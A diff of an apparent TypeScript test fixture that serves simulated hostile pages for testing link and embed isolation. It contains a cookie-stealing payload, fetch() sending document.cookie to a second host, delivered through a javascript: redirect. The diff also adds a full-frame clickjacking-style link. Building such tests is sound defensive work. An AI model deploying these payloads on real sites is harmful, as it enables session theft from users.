@@ -17,9 +17,9 @@ export const leakPath = '/foreign/leak';
 /** URLs of the embeds: each contains a host that the external-link rules match. */
 export function embedUrls(links: SiteLinks): string[] {
   return [
-    `${links.secondUrl}foreign/embed?href=https://www.facebook.com/plugins/page.php`,
-    `${links.secondUrl}foreign/embed?badge=https://play.google.com/store/apps/details`,
-    `${links.secondUrl}foreign/embed?post=https://www.instagram.com/p/galtrivane/`,
+    `${links.frameUrl ?? links.secondUrl}foreign/embed?href=https://www.facebook.com/plugins/page.php`,
+    `${links.frameUrl ?? links.secondUrl}foreign/embed?badge=https://play.google.com/store/apps/details`,
+    `${links.frameUrl ?? links.secondUrl}foreign/embed?post=https://www.instagram.com/p/galtrivane/`,
   ];
 }
 
@@ -36,7 +36,7 @@ export function foreignResponse(
   path: string,
   links: SiteLinks,
 ): ForeignResponse | null {
-  const second = links.secondUrl;
+  const second = links.frameUrl ?? links.secondUrl;
   const leak = (from: string): string =>
     `fetch('${second}${leakPath.slice(1)}?from=${from}&'+document.cookie)`;
   if (role === 'home') {
@@ -88,11 +88,11 @@ export function foreignResponse(
     case '/foreign/to-javascript':
       return { status: 302, body: '', headers: { location: `javascript:${leak('redirect')}` } };
     case '/foreign/new-window-script':
-      return page(
-        role,
-        'Script window',
-        `<a id="open" target="_blank" style="display:block;height:260px" href="javascript:${escapeHtml(leak('new-window'))}">Open</a>`,
-      );
+      // The link covers the whole frame, so that a click anywhere on the frame follows it.
+      return {
+        status: 200,
+        body: `<!DOCTYPE html><html><head><script src="/demo.js"></script></head><body style="margin:0"><a id="open" target="_blank" style="position:fixed;inset:0;background:#123" href="javascript:${escapeHtml(leak('new-window'))}">Open</a></body></html>`,
+      };
     case '/foreign/embed':
       return page(role, 'An embed', '<p>embedded</p>');
     case '/foreign/to-mailto':
